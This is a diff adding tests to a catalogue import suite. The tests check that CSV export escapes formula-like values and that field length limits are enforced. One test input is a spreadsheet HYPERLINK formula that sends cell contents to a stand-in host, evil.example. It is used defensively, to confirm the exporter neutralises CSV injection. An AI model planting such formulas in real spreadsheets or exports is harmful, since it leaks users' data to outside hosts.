@@ -68,6 +68,23 @@ describe('catalogue import', () => {
     expect(copy.map((e) => ({ ...e, sku: e.sku?.replace(/-copy$/, '') ?? null }))).toEqual(exported);
   });
 
+  it('takes a file back in as it went out: formula-like texts keep their one mark in the file, a cost of 0 stays 0', async () => {
+    await importCatalogue(conn, shop, [
+      entry('=HYPERLINK("http://evil.example/?"&A1,"x")', { description: '\tindented', category: '@Promo', cost: 0, stock: -2 }),
+      entry('+SKU1', { description: '-5 off', cost: 0.5 }),
+      entry("'=marked by hand", { category: '@Promo' }),
+    ]);
+    const file = catalogueToCsv(await makeCatalogueRepo(conn).entries(shop));
+    expect(file.split('\r\n').slice(1)).toEqual([
+      `''=marked by hand,,1,,,'@Promo,0`,
+      `'+SKU1,'-5 off,1,0.5,,,0`,
+      `"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",'\tindented,1,0,,'@Promo,-2`,
+    ]);
+    const parsed = parseCatalogueCsv(file);
+    await importCatalogue(conn, other, parsed.rows.map((r) => r.entry!));
+    expect(catalogueToCsv(await makeCatalogueRepo(conn).entries(other))).toBe(file);
+  });
+
   it('writes nothing when one row fails in the database, here a SKU another business uses', async () => {
     await conn.run("INSERT INTO items (tenant_id, name, price, sku) VALUES (?, 'Theirs', 1, 'X1')", [other]);
     const before = await counts();
@@ -84,6 +101,9 @@ describe('catalogue import', () => {
     [entry('A', { price: NaN }), 'price must be a number of at least 0'],
     [entry('A', { cost: Infinity }), 'cost must be a number of at least 0'],
     [entry('A', { stock: NaN }), 'stock is not a number'],
+    [entry('x'.repeat(201)), 'name is too long (at most 200 characters)'],
+    [entry('A', { sku: 's'.repeat(65) }), 'sku is too long (at most 64 characters)'],
+    [entry('A', { category: 'c'.repeat(201) }), 'category is too long (at most 200 characters)'],
   ])('refuses %j before any SQL: %s', async (bad, message) => {
     const before = await counts();
     await expect(importCatalogue(conn, shop, [entry('Fine'), bad])).rejects.toThrow(`Entry 2: ${message}`);
